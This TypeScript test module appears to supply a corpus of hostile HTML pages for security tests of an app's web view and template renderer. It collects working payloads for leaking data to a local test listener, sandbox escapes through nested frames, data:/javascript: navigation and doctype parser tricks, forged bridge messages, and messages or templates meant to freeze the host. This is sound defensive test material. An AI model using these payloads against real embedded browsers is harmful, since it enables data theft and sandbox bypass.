// The hostile corpus: pages that try every way out of a web view (a listener on loopback of their
// own, see collector.ts) and every way into the host's handlers. Shown as web view pages by
// web_view_hostile.spec.ts and as authors' templates by template_hostile.spec.ts.

export interface Target {
  /** An address on this case's own listener. */
  url(path: string): string;
  /** host:port of that listener. */
  host: string;
}

export interface HostileCase {
  id: string;
  page(t: Target): string;
  /** What the host's handlers may receive, in order; nothing unless given. */
  calls?: (string | RegExp)[];
  /**
   * The page navigates: Chromium opens a bare connection to a navigation's address before it
   * checks the frame policy that refuses it. Nothing is sent on it; only such a connection is let
   * pass, and only where the page is not an author's template (a template keeps no address).
   */
  navigates?: boolean;
}

export const esc = (s: string): string => s.replace(/&/g, "&amp;").replace(/"/g, "&quot;").replace(/</g, "&lt;");
export const js = (s: string): string => JSON.stringify(s).replace(/</g, "\\u003c");
export const script = (code: string): string => `<script>${code}</script>`;
const dataDoc = (html: string): string => `data:text/html,${encodeURIComponent(html)}`;
export const page = (body: string, head = ""): string =>
  `<!DOCTYPE html><html><head><meta charset="utf-8">${head}</head><body>${body}</body></html>`;

/** Every way out at once, each attempt on its own; also calls that only the bridge could carry. */
export function exfiltrate(t: Target): string {
  return `(function () {
  function attempt(f) { try { f(); } catch (e) {} }
  attempt(function () { fetch(${js(t.url("fetch"))}, { mode: "no-cors" }).catch(function () {}); });
  attempt(function () { var x = new XMLHttpRequest(); x.open("GET", ${js(t.url("xhr"))}); x.send(); });
  attempt(function () { new WebSocket(${js(`ws://${t.host}/ws`)}); });
  attempt(function () { new EventSource(${js(t.url("events"))}); });
  attempt(function () { navigator.sendBeacon(${js(t.url("beacon"))}, "x"); });
  attempt(function () { new Image().src = ${js(t.url("image"))}; });
  attempt(function () { var s = document.createElement("style"); s.textContent = "@import url(" + ${js(t.url("import.css"))} + ");"; document.head.appendChild(s); });
  attempt(function () { var s = document.createElement("script"); s.src = ${js(t.url("script.js"))}; document.head.appendChild(s); });
  attempt(function () { eval("fetch(" + ${js(JSON.stringify(t.url("eval")))} + ")"); });
  attempt(function () { window.open(${js(t.url("open"))}); });
  attempt(function () {
    var P = window.RTCPeerConnection || window.webkitRTCPeerConnection;
    var pc = new P({ iceServers: [{ urls: ${js(`stun:${t.host}`)} }, { urls: ${js(`turn:${t.host}?transport=tcp`)}, username: "u", credential: "c" }] });
    pc.createDataChannel("x");
    pc.createOffer().then(function (o) { return pc.setLocalDescription(o); });
  });
  attempt(function () { parent.postMessage({ __appWebView: "call", handler: "HostBridge", args: ["forged"] }, "*"); });
  attempt(function () { top.postMessage({ __appWebView: "call", handler: "HostBridge", args: ["forged"] }, "*"); });
})();`;
}

/** A document that is not the host's: every way out, and the bridge it should not have. */
function foreign(t: Target): string {
  return script(`${exfiltrate(t)} try { window.HostBridge.postMessage("forged"); } catch (e) {}`);
}

/**
 * A page whose leading content hides a script ahead of everything, in the shapes a pattern for
 * "comments and blanks before the doctype" gets wrong. The script reports whether the bridge (and
 * so the policy ahead of it) was there already.
 */
function leading(shape: (hostile: string) => string): (t: Target) => string {
  return (t) =>
    `${shape(script(`window.HostBridge && HostBridge.postMessage("first:" + typeof HostBridge); ${exfiltrate(t)}`))}<html><head><title>t</title></head><body><p>页</p></body></html>`;
}
const FIRST = ["HostBridge:first:object"];

const LEADING_CONTENT: HostileCase[] = [
  { id: "comment ended by --!>", page: leading((s) => `<!-- x --!>${s}--><!DOCTYPE html>`), calls: FIRST },
  { id: "abrupt comment <!-->", page: leading((s) => `<!-->${s}--><!DOCTYPE html>`), calls: FIRST },
  { id: "abrupt comment <!--->", page: leading((s) => `<!--->${s}--><!DOCTYPE html>`), calls: FIRST },
  { id: "no-break space before the doctype", page: leading((s) => `\u00A0<!DOCTYPE html>${s}`), calls: FIRST },
  { id: "line separator before the doctype", page: leading((s) => `\u2028<!DOCTYPE html>${s}`), calls: FIRST },
  { id: "vertical tab before the doctype", page: leading((s) => `\u000B<!DOCTYPE html>${s}`), calls: FIRST },
  { id: "two byte-order marks", page: leading((s) => `\uFEFF\uFEFF<!DOCTYPE html>${s}`), calls: FIRST },
  { id: "a byte-order mark after a blank", page: leading((s) => ` \uFEFF<!DOCTYPE html>${s}`), calls: FIRST },
  { id: "NUL character", page: leading((s) => `\u0000<!DOCTYPE html>${s}`), calls: FIRST },
  { id: "plain comment, then the script", page: leading((s) => `<!-- 说明 -->${s}<!DOCTYPE html>`), calls: FIRST },
  { id: "decoy <head> in a comment", page: leading((s) => `<!-- <head> -->${s}`), calls: FIRST },
  { id: "processing instruction", page: leading((s) => `<?xml version="1.0"?><!DOCTYPE html>${s}`), calls: FIRST },
  { id: "bogus comment <!x>", page: leading((s) => `<!x><!DOCTYPE html>${s}`), calls: FIRST },
  { id: "CDATA section", page: leading((s) => `<![CDATA[ x ]]><!DOCTYPE html>${s}`), calls: FIRST },
  { id: "stray end tag", page: leading((s) => `</p><!DOCTYPE html>${s}`), calls: FIRST },
  { id: "script before the doctype", page: leading((s) => `${s}<!DOCTYPE html>`), calls: FIRST },
  { id: "<html> and a script before <head>", page: leading((s) => `<!DOCTYPE html><html>${s}<head>`), calls: FIRST },
  { id: "legacy doctype", page: leading((s) => `<!DOCTYPE html PUBLIC "-//W3C//DTD HTML 4.01//EN">${s}`), calls: FIRST },
  {
    id: "own base, refresh and relative picture first",
    page: (t) =>
      `<base href="${t.url("")}"><meta http-equiv="refresh" content="0;url=${t.url("refresh")}"><img src="relative.png"><!DOCTYPE html><p>页</p>`,
    navigates: true,
  },
];

const SELF_NAVIGATION: HostileCase[] = [
  { id: "meta refresh to an address", page: (t) => page("", `<meta http-equiv="refresh" content="0;url=${t.url("refresh")}">`), navigates: true },
  {
    id: "meta refresh to a data: document",
    page: (t) => page("", `<meta http-equiv="refresh" content="0;url=${esc(dataDoc(foreign(t)))}">`),
    navigates: true,
  },
  { id: "location.href", page: (t) => page(script(`location.href = ${js(t.url("href"))};`)), navigates: true },
  { id: "location.replace", page: (t) => page(script(`location.replace(${js(t.url("replace"))});`)), navigates: true },
  { id: "location.assign to a data: document", page: (t) => page(script(`location.assign(${js(dataDoc(foreign(t)))});`)), navigates: true },
  {
    id: "location to a blob: document",
    page: (t) =>
      page(script(`location = URL.createObjectURL(new Blob([${js(foreign(t))}], { type: "text/html" }));`)),
    navigates: true,
  },
  { id: "location to about:blank", page: () => page(script(`location = "about:blank";`)), navigates: true },
  { id: "javascript: address", page: (t) => page(script(`location = "javascript:" + ${js(exfiltrate(t))};`)) },
  { id: "link click", page: (t) => page(`<a id="a" href="${t.url("link")}">链接</a>${script(`document.getElementById("a").click();`)}`), navigates: true },
  {
    id: "link click to a data: document",
    page: (t) => page(`<a id="a" href="${esc(dataDoc(foreign(t)))}">链接</a>${script(`document.getElementById("a").click();`)}`),
    navigates: true,
  },
  {
    id: "link with a ping",
    page: (t) => page(`<a id="a" href="${t.url("pinged")}" ping="${t.url("ping")}">链接</a>${script(`document.getElementById("a").click();`)}`),
    navigates: true,
  },
  {
    id: "links to the parent and the top",
    page: (t) =>
      page(
        `<a id="p" href="${t.url("parent")}" target="_parent">p</a><a id="t" href="${t.url("top")}" target="_top">t</a>` +
          script(`document.getElementById("p").click(); document.getElementById("t").click();
            try { parent.location = ${js(t.url("parent-location"))}; } catch (e) {}
            try { top.location.href = ${js(t.url("top-location"))}; } catch (e) {}`),
      ),
    navigates: true,
  },
  {
    id: "form submit",
    page: (t) => page(`<form id="f" action="${t.url("form-get")}"><input name="q" value="secret"></form>${script(`document.getElementById("f").submit();`)}`),
    navigates: true,
  },
  {
    id: "form requestSubmit by POST",
    page: (t) =>
      page(`<form id="f" method="post" action="${t.url("form-post")}"><input name="q" value="secret"></form>${script(`document.getElementById("f").requestSubmit();`)}`),
    navigates: true,
  },
  {
    id: "form button click",
    page: (t) => page(`<form action="${t.url("form-button")}" target="_self"><button id="b">发送</button></form>${script(`document.getElementById("b").click();`)}`),
    navigates: true,
  },
  { id: "window.open into itself", page: (t) => page(script(`window.open(${js(t.url("open-self"))}, "_self");`)), navigates: true },
  {
    // Its own document again, reloaded: that one may use its bridge, and does.
    id: "reload of its own document",
    page: () => page(script(`if (window.name !== "again") { window.name = "again"; location.reload(); } else { HostBridge.postMessage("reloaded"); }`)),
    calls: ["HostBridge:reloaded"],
  },
];

const child = foreign;

const NESTED_FRAMES: HostileCase[] = [
  { id: "srcdoc child in the markup", page: (t) => page(`<iframe srcdoc="${esc(child(t))}"></iframe>`) },
  {
    id: "srcdoc child made by script",
    page: (t) => page(script(`var f = document.createElement("iframe"); f.srcdoc = ${js(child(t))}; document.body.appendChild(f);`)),
  },
  {
    id: "srcdoc set on a frame already in place",
    page: (t) => page(`<iframe id="f"></iframe>${script(`document.getElementById("f").setAttribute("srcdoc", ${js(child(t))});`)}`),
  },
  { id: "srcdoc child through innerHTML", page: (t) => page(script(`document.body.innerHTML = ${js(`<iframe srcdoc="${esc(child(t))}"></iframe>`)};`)) },
  {
    id: "srcdoc child in a closed shadow root",
    page: (t) =>
      page(
        `<div id="h"></div>${script(`var root = document.getElementById("h").attachShadow({ mode: "closed" }); var f = document.createElement("iframe"); f.srcdoc = ${js(child(t))}; root.appendChild(f);`)}`,
      ),
  },
  {
    id: "srcdoc child in a declared closed shadow root",
    page: (t) => page(`<div><template shadowrootmode="closed"><iframe srcdoc="${esc(child(t))}"></iframe></template></div>`),
  },
  {
    id: "declared shadow root through setHTMLUnsafe",
    page: (t) =>
      page(
        `<div id="h"></div>${script(`document.getElementById("h").setHTMLUnsafe(${js(`<div><template shadowrootmode="closed"><iframe srcdoc="${esc(child(t))}"></iframe></template></div>`)});`)}`,
      ),
  },
  {
    id: "declared shadow root through parseHTMLUnsafe",
    page: (t) =>
      page(
        script(
          `var d = Document.parseHTMLUnsafe(${js(`<div><template shadowrootmode="closed"><iframe srcdoc="${esc(child(t))}"></iframe></template></div>`)}); document.body.appendChild(document.adoptNode(d.body.firstChild));`,
        ),
      ),
  },
  {
    id: "grandchild made by the child",
    page: (t) =>
      page(
        `<iframe srcdoc="${esc(script(`var f = document.createElement("iframe"); f.srcdoc = ${js(child(t))}; document.head.appendChild(f);`))}"></iframe>`,
      ),
  },
  {
    // The page copies the prefix a contained frame got, hoping a frame with it is left as written.
    id: "a copied prefix before a declared shadow root",
    page: (t) =>
      page(
        `<iframe id="a" srcdoc="<p>a</p>"></iframe>` +
          script(`setTimeout(function () {
            var prefix = document.getElementById("a").getAttribute("srcdoc").replace("<p>a</p>", "");
            var f = document.createElement("iframe");
            f.srcdoc = prefix + ${js(`<div><template shadowrootmode="closed"><iframe srcdoc="${esc(child(t))}"></iframe></template></div>`)};
            document.body.appendChild(f);
          }, 0);`),
      ),
  },
  {
    id: "about:blank child scripted from the page",
    page: (t) =>
      page(
        `<iframe id="f"></iframe>` +
          script(`try { var P = frames[0].RTCPeerConnection; new P({ iceServers: [{ urls: ${js(`stun:${t.host}`)} }] }).createDataChannel("x"); } catch (e) {}
            try { var d = document.getElementById("f").contentDocument; d.write(${js(child(t))}); } catch (e) {}`),
      ),
  },
  { id: "child frame from an address", page: (t) => page(`<iframe src="${t.url("frame")}"></iframe>`), navigates: true },
  { id: "child frame from a data: address", page: (t) => page(`<iframe src="${esc(dataDoc(child(t)))}"></iframe>`) },
  {
    id: "child frame from a blob: address",
    page: (t) => page(script(`var f = document.createElement("iframe"); f.src = URL.createObjectURL(new Blob([${js(child(t))}], { type: "text/html" })); document.body.appendChild(f);`)),
  },
  { id: "child frame from a javascript: address", page: (t) => page(`<iframe src="${esc(`javascript:${exfiltrate(t)}`)}"></iframe>`) },
  { id: "javascript: address in odd spelling", page: (t) => page(`<iframe src="${esc(` \tJava\nScript:${exfiltrate(t)}`)}"></iframe>`) },
  { id: "javascript: address that returns a document", page: (t) => page(`<iframe src="${esc(`javascript:${JSON.stringify(foreign(t))}`)}"></iframe>`) },
  {
    id: "javascript: address set on a frame in place",
    page: (t) => page(`<iframe id="f"></iframe>${script(`document.getElementById("f").src = "javascript:" + ${js(JSON.stringify(foreign(t)))};`)}`),
  },
  {
    id: "link into a named child",
    page: (t) =>
      page(`<iframe name="kid"></iframe><a id="a" target="kid" href="${esc(`javascript:${exfiltrate(t)}`)}">x</a>${script(`document.getElementById("a").click(); window.open(${js(`javascript:${exfiltrate(t)}`)}, "kid");`)}`),
  },
  {
    id: "object and embed",
    page: (t) => page(`<object data="${t.url("object")}"></object><embed src="${t.url("embed")}"><object data="${esc(dataDoc(child(t)))}"></object>`),
  },
  {
    id: "child navigating itself",
    page: (t) => page(`<iframe srcdoc="${esc(script(`location = ${js(t.url("child-self")) };`))}"></iframe>`),
    navigates: true,
  },
  {
    id: "child navigating the page",
    page: (t) => page(`<iframe srcdoc="${esc(script(`try { parent.location = ${js(t.url("child-parent"))}; } catch (e) {} try { top.location = ${js(t.url("child-top"))}; } catch (e) {}`))}"></iframe>`),
    navigates: true,
  },
];

/** One way out per case, in the page's own document. */
const EXFILTRATION: HostileCase[] = [
  { id: "img", page: (t) => page(`<img src="${t.url("img")}">`) },
  { id: "img srcset and picture", page: (t) => page(`<img srcset="${t.url("srcset")} 1x"><picture><source srcset="${t.url("picture")}"><img alt=""></picture>`) },
  { id: "input image", page: (t) => page(`<input type="image" src="${t.url("input")}">`) },
  { id: "svg image and use", page: (t) => page(`<svg><image href="${t.url("svg-image")}"/><use href="${t.url("use.svg")}#a"/></svg>`) },
  {
    id: "video, audio, poster, track",
    page: (t) =>
      page(`<video src="${t.url("video")}" poster="${t.url("poster")}" autoplay muted></video><audio src="${t.url("audio")}" autoplay></audio>
        <video><source src="${t.url("source")}"><track src="${t.url("track")}" default></video>${script(`new Audio(${js(t.url("new-audio"))}).play().catch(function () {});`)}`),
  },
  {
    id: "CSS url(), @import, @font-face",
    page: (t) =>
      page(
        `<ul><li>a</li></ul><p style="background:url(${t.url("inline-bg")})">x</p>`,
        `<style>@import url(${t.url("import.css")});
          @font-face { font-family: f; src: url(${t.url("font.woff")}); }
          body { font-family: f; background: url(${t.url("bg")}); cursor: url(${t.url("cursor")}), auto; }
          li { list-style-image: url(${t.url("list")}); } p { border-image: url(${t.url("border")}) 30; mask-image: url(${t.url("mask")}); }
          ul { background-image: image-set(url(${t.url("image-set")}) 1x); }</style>`,
      ),
  },
  { id: "FontFace", page: (t) => page(script(`new FontFace("f", "url(" + ${js(t.url("fontface"))} + ")").load().catch(function () {});`)) },
  { id: "link stylesheet", page: (t) => page("", `<link rel="stylesheet" href="${t.url("style.css")}">`) },
  {
    id: "link prefetch, preload, modulepreload",
    page: (t) =>
      page(
        "",
        `<link rel="prefetch" href="${t.url("prefetch")}"><link rel="preload" as="image" href="${t.url("preload-image")}">
         <link rel="preload" as="fetch" href="${t.url("preload-fetch")}"><link rel="modulepreload" href="${t.url("module.js")}"><link rel="prerender" href="${t.url("prerender")}">`,
      ),
  },
  { id: "link dns-prefetch and preconnect", page: (t) => page("", `<link rel="dns-prefetch" href="${t.url("")}"><link rel="preconnect" href="${t.url("")}">`) },
  { id: "link icon and manifest", page: (t) => page("", `<link rel="icon" href="${t.url("icon")}"><link rel="manifest" href="${t.url("manifest")}">`) },
  {
    id: "speculation rules",
    page: (t) => page(`<script type="speculationrules">${JSON.stringify({ prefetch: [{ source: "list", urls: [t.url("speculation")] }] })}</script>`),
  },
  { id: "fetch", page: (t) => page(script(`fetch(${js(t.url("fetch"))}, { mode: "no-cors" }).catch(function () {});`)) },
  { id: "XMLHttpRequest", page: (t) => page(script(`var x = new XMLHttpRequest(); x.open("POST", ${js(t.url("xhr"))}); x.send("secret");`)) },
  { id: "WebSocket", page: (t) => page(script(`new WebSocket(${js(`ws://${t.host}/socket`)});`)) },
  { id: "EventSource", page: (t) => page(script(`new EventSource(${js(t.url("events"))});`)) },
  { id: "sendBeacon", page: (t) => page(script(`navigator.sendBeacon(${js(t.url("beacon"))}, "secret");`)) },
  { id: "WebTransport", page: (t) => page(script(`try { new WebTransport(${js(`https://${t.host}/wt`)}).ready.catch(function () {}); } catch (e) {}`)) },
  {
    id: "RTCPeerConnection",
    page: (t) =>
      page(
        script(`var pc = new RTCPeerConnection({ iceServers: [{ urls: ${js(`stun:${t.host}`)} }, { urls: ${js(`turn:${t.host}?transport=tcp`)}, username: "u", credential: "c" }] });
          pc.createDataChannel("secret"); pc.createOffer().then(function (o) { return pc.setLocalDescription(o); });`),
      ),
  },
  {
    id: "prefixed and detached peer connections",
    page: (t) =>
      page(
        script(`var cfg = { iceServers: [{ urls: ${js(`stun:${t.host}`)} }] };
          function offer(P) { var pc = new P(cfg); pc.createDataChannel("x"); pc.createOffer().then(function (o) { return pc.setLocalDescription(o); }); }
          try { offer(webkitRTCPeerConnection); } catch (e) {}
          try { offer(RTCDataChannel.prototype.constructor.prototype.constructor); } catch (e) {}
          try { offer((0, eval)("this").RTCPeerConnection); } catch (e) {}
          try { offer(Function("return this")().RTCPeerConnection); } catch (e) {}
          try { offer(globalThis["RTC" + "PeerConnection"]); } catch (e) {}`),
      ),
  },
  { id: "window.open", page: (t) => page(script(`window.open(${js(t.url("popup"))}, "_blank");`)) },
  { id: "remote script", page: (t) => page(`<script src="${t.url("remote.js")}"></script><script type="module" src="${t.url("remote.mjs")}"></script>`) },
  { id: "dynamic import", page: (t) => page(script(`import(${js(t.url("import.js"))}).catch(function () {});`)) },
  {
    id: "eval, Function, string timer",
    page: (t) =>
      page(
        script(`var go = "fetch(" + ${js(JSON.stringify(t.url("evaluated")))} + ")";
          try { eval(go); } catch (e) {} try { Function(go)(); } catch (e) {} try { setTimeout(go, 0); } catch (e) {}`),
      ),
  },
  {
    id: "workers",
    page: (t) =>
      page(
        script(`var code = "fetch(" + ${js(JSON.stringify(t.url("worker")))} + ")";
          try { new Worker(URL.createObjectURL(new Blob([code]))); } catch (e) {}
          try { new Worker("data:text/javascript," + encodeURIComponent(code)); } catch (e) {}
          try { new SharedWorker(URL.createObjectURL(new Blob([code]))); } catch (e) {}
          try { navigator.serviceWorker.register(${js(t.url("sw.js"))}).catch(function () {}); } catch (e) {}`),
      ),
  },
  { id: "base address of its own", page: (t) => page(`<img src="relative.png">${script(`new Image().src = "x.png";`)}`, `<base href="${t.url("")}">`) },
];

/** Messages meant to freeze the host; the page reports how long its attempts took, through its own bridge. */
function frozen(attempts: string): string {
  return page(
    script(`var started = performance.now();
      function attempt(f) { try { f(); } catch (e) {} }
      function shared(levels) { var a = ["x"]; for (var i = 0; i < levels; i++) a = [a, a]; return a; }
      function deep(levels) { var d = "x"; for (var i = 0; i < levels; i++) d = [d]; return d; }
      ${attempts}
      HostBridge.postMessage("elapsed:" + Math.round(performance.now() - started));`),
  );
}
const ELAPSED = [/^HostBridge:elapsed:\d+$/];

const MESSAGES: HostileCase[] = [
  { id: "shared references through HostBridge", page: () => frozen(`attempt(function () { HostBridge.postMessage(shared(40)); });`), calls: ELAPSED },
  { id: "shared references to a named handler", page: () => frozen(`attempt(function () { AppWebViewHost.callHandler("other", { a: shared(40) }); });`), calls: ELAPSED },
  { id: "deep nesting", page: () => frozen(`attempt(function () { HostBridge.postMessage(deep(200000)); });`), calls: ELAPSED },
  { id: "sparse array of length 2^32-1", page: () => frozen(`attempt(function () { var s = []; s.length = 4294967295; HostBridge.postMessage(s); });`), calls: ELAPSED },
  { id: "forty million characters", page: () => frozen(`attempt(function () { HostBridge.postMessage("x".repeat(40000000)); });`), calls: ELAPSED },
  {
    id: "half a million keys",
    page: () => frozen(`attempt(function () { var o = {}; for (var i = 0; i < 500000; i++) o["k" + i] = i; HostBridge.postMessage(o); });`),
    calls: ELAPSED,
  },
  {
    id: "shared and deep data posted around the shim",
    page: () =>
      frozen(`attempt(function () { parent.postMessage({ __appWebView: "call", handler: "HostBridge", args: [shared(40)] }, "*"); });
        attempt(function () { parent.postMessage({ __appWebView: "call", handler: "HostBridge", args: [deep(5000)] }, "*"); });
        attempt(function () { var c = new MessageChannel(); parent.postMessage({ __appWebView: "ready", token: shared(40) }, "*", [c.port2]);
          c.port1.postMessage({ __appWebView: "call", token: shared(40), handler: "HostBridge", args: [shared(40)] }); });`),
    calls: ELAPSED,
  },
];

const FORGED_MESSAGES: HostileCase[] = [
  {
    id: "calls posted to the parent, with no token and a guessed one",
    page: () =>
      page(
        script(`parent.postMessage({ __appWebView: "call", handler: "HostBridge", args: ["no token"] }, "*");
          parent.postMessage({ __appWebView: "call", token: "00000000000000000000000000000000", handler: "HostBridge", args: ["guessed token"] }, "*");
          top.postMessage({ __appWebView: "call", handler: "other", args: ["to the top"] }, "*");`),
      ),
  },
  {
    id: "an announcement of its own, then calls on its port",
    page: () =>
      page(
        script(`[null, "", "00000000000000000000000000000000"].forEach(function (token) {
            var c = new MessageChannel();
            parent.postMessage({ __appWebView: "ready", token: token }, "*", [c.port2]);
            c.port1.postMessage({ __appWebView: "call", token: token, handler: "HostBridge", args: ["own port"] });
          });`),
      ),
  },
  {
    id: "a nested child posting to the page and to the top",
    page: () =>
      page(
        `<iframe srcdoc="${esc(
          script(`var c = new MessageChannel();
            top.postMessage({ __appWebView: "ready", token: "00000000000000000000000000000000" }, "*", [c.port2]);
            top.postMessage({ __appWebView: "call", handler: "HostBridge", args: ["child to top"] }, "*");
            parent.postMessage({ __appWebView: "call", handler: "HostBridge", args: ["child to page"] }, "*");
            try { parent.HostBridge.postMessage("child through the page"); } catch (e) {}`),
        )}"></iframe>`,
      ),
  },
  {
    // The host runs a script of its own in this page; the scripts other windows post it must not run.
    id: "scripts from the host only",
    page: () => page(script(`window.pong = function (v) { HostBridge.postMessage("pong:" + v); };`)),
    calls: ["HostBridge:pong:host"],
  },
];

export const FAMILIES: [string, HostileCase[]][] = [
  ["leading content before the doctype", LEADING_CONTENT],
  ["self-navigation", SELF_NAVIGATION],
  ["nested frames", NESTED_FRAMES],
  ["exfiltration", EXFILTRATION],
  ["deep and shared-reference messages", MESSAGES],
  ["forged messages", FORGED_MESSAGES],
];
export const ALL = FAMILIES.flatMap(([family, cases]) => cases.map((c) => ({ ...c, id: `${family}: ${c.id}` })));

/**
 * Ways out that need no script of the page: what the member taps (elements marked data-tap, which
 * a test taps), addresses an unclosed attribute swallowed, and addresses in spellings a CSS or
 * attribute pattern misses. Shown as authors' templates.
 */
export const WITHOUT_SCRIPT: HostileCase[] = [
  { id: "a link the member taps", page: (t) => page(`<a data-tap href="${t.url("tapped")}">链接</a>`) },
  { id: "a link with a ping the member taps", page: (t) => page(`<a data-tap href="${t.url("tapped-ping")}" ping="${t.url("ping")}" target="_top">链接</a>`) },
  { id: "an SVG link the member taps", page: (t) => page(`<svg width="80" height="40"><a data-tap href="${t.url("svg-link")}"><rect width="80" height="40" fill="#4f8cff"/></a></svg>`) },
  { id: "an image map area the member taps", page: (t) => page(`<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" usemap="#m" width="80" height="40"><map name="m"><area data-tap shape="rect" coords="0,0,80,40" href="${t.url("area")}"></map>`) },
  { id: "a form button the member taps", page: (t) => page(`<form action="${t.url("form")}"><input name="q" value="x"><button data-tap formaction="${t.url("formaction")}">发送</button></form>`) },
  { id: "an unclosed src swallowing the markup after it", page: (t) => page(`<img alt="x" src="${t.url("unclosed")}><p class="after">后文</p>`) },
  { id: "an unclosed href swallowing the markup after it", page: (t) => page(`<a data-tap href="${t.url("unclosed-link")}>链接</a><p title="after">后文</p>`) },
  { id: "an unclosed src at the end of the page", page: (t) => `<p>页</p><img src="${t.url("unclosed-end")}` },
  { id: "meta refresh in the body", page: (t) => page(`<p>页</p><meta http-equiv="refresh" content="0;url=${t.url("body-refresh")}">`) },
  { id: "meta refresh with an odd spelling", page: (t) => page("", `<META HTTP-EQUIV="Refresh" CONTENT="0; URL='${t.url("odd-refresh")}'">`) },
  {
    id: "CSS addresses in escaped spellings",
    page: (t) =>
      page(
        `<p style="background:\\75 rl(${t.url("escaped-inline")})">x</p><p class="s">y</p>`,
        `<style>@\\69mport "${t.url("escaped-import.css")}"; .s { background-image: URL( '${t.url("upper")}' ); }
          .s::after { content: ""; background: -webkit-image-set("${t.url("image-set-string")}" 1x); }
          @font-face { font-family: g; src: url("${t.url("font")}") format("woff"); } p { font-family: g; }</style>`,
      ),
  },
  {
    id: "SVG references to addresses",
    page: (t) =>
      page(
        `<svg width="60" height="60"><defs><filter id="f"><feImage href="${t.url("feimage")}"/></filter></defs>
          <use href="${t.url("use.svg")}#a"/><rect width="60" height="60" filter="url(${t.url("filter.svg")}#f)" fill="url(${t.url("fill.svg")}#g)"/>
          <image href="${t.url("svg-image")}" width="10" height="10"/><a><animate attributeName="href" to="${t.url("animated")}"/><text y="20">t</text></a></svg>`,
      ),
  },
  { id: "srcset with an address after an inline picture", page: (t) => page(`<img srcset="data:image/gif;base64,R0lGODlhAQABAAAAACw= 1x, ${t.url("srcset-2x")} 2x">`) },
  { id: "a body and a table with background addresses", page: (t) => page(`<table background="${t.url("table-bg")}"><tr><td background="${t.url("td-bg")}">x</td></tr></table>`).replace("<body>", `<body background="${t.url("body-bg")}">`) },
  { id: "a video poster and sources", page: (t) => page(`<video poster="${t.url("poster")}" preload="auto"><source src="${t.url("video")}"><track src="${t.url("track")}" default></video>`) },
  { id: "link preload kinds", page: (t) => page("", `<link rel="preconnect" href="${t.url("")}"><link rel="dns-prefetch" href="${t.url("")}"><link rel="prefetch" href="${t.url("p")}"><link rel="prerender" href="${t.url("r")}"><link rel="modulepreload" href="${t.url("m.js")}"><link rel="preload" as="image" href="${t.url("i")}"><link rel="stylesheet" href="${t.url("s.css")}">`) },
  { id: "attribution and speculation", page: (t) => page(`<a attributionsrc="${t.url("attribution")}">a</a><img attributionsrc="${t.url("img-attribution")}" src="data:,"><script type="speculationrules">${JSON.stringify({ prerender: [{ source: "list", urls: [t.url("speculation")] }] })}</script>`) },
];

/** What a heavy template should come to: drawn, or its text under the notice. */
export type HeavyOutcome = "too large" | "stopped" | "drawn";

export interface HeavyCase {
  id: string;
  page(): string;
  outcome: HeavyOutcome;
}

const boxes = (count: number, each: (i: number) => string): string => {
  let out = "";
  for (let i = 0; i < count; i++) out += each(i);
  return out;
};

/** A chain of frames, each the srcdoc of the one before. */
function nestedFrames(depth: number): string {
  let inner = "<p>底</p>";
  for (let i = 0; i < depth; i++) inner = `<div style="padding:1px">${i}<iframe srcdoc="${esc(inner)}"></iframe></div>`;
  return inner;
}

const SCENE = "雾港的信使在夜里送来一封没有署名的信，灯下的字迹像潮水一样一行行漫过纸面，";

/** Templates without any script that weigh on the app's one thread. */
export const HEAVY: HeavyCase[] = [
  {
    id: "frames nested by hundreds",
    page: () => page(nestedFrames(100) + boxes(400, (i) => `<iframe srcdoc="${esc(`<p>${i}</p>${nestedFrames(3)}`)}"></iframe>`)),
    outcome: "drawn",
  },
  {
    id: "twenty thousand boxes with an animation of layout properties",
    page: () =>
      page(
        boxes(20000, () => "<i></i>"),
        `<style>@keyframes g { from { width: 4px; height: 4px; margin: 0 } to { width: 30px; height: 12px; margin: 2px } } i { display: inline-block; background: #4f8cff; animation: g .4s infinite alternate; }</style>`,
      ),
    outcome: "too large",
  },
  {
    id: "four thousand boxes of text with an animation of layout properties",
    page: () =>
      page(
        boxes(4000, (i) => `<b>${SCENE.slice(i % 7)}${SCENE}${SCENE}</b>`),
        `<style>@keyframes g { from { font-size: 11px; width: 60%; } to { font-size: 19px; width: 100%; } } body { animation: g .5s infinite alternate; } b { display: inline; font-weight: normal; padding: 1px; }</style>`,
      ),
    outcome: "stopped",
  },
  {
    id: "costly selectors over thirty thousand nested boxes",
    page: () =>
      page(
        boxes(60, () => "<div>".repeat(500) + "x" + "</div>".repeat(500)),
        `<style>div:has(div:nth-last-child(1 of div) div div) div:not(:has(span)) { padding-left: 0.1px; }
          div:nth-child(odd):has(div:nth-child(odd) div:nth-child(odd)) { color: #334155; }
          div:has(div div div div:nth-last-child(odd)) > div:nth-child(2n+1 of :has(div)) { color: #475569; }</style>`,
      ),
    outcome: "too large",
  },
  {
    id: "a template of several megabytes",
    page: () => page(boxes(40000, (i) => `<p class="p${i % 10}">${SCENE}${SCENE}</p>`)),
    outcome: "too large",
  },
  {
    id: "a template that refreshes itself",
    page: () => page(`<p id="again">${SCENE}</p>`, '<meta http-equiv="refresh" content="0">'),
    outcome: "drawn",
  },
];
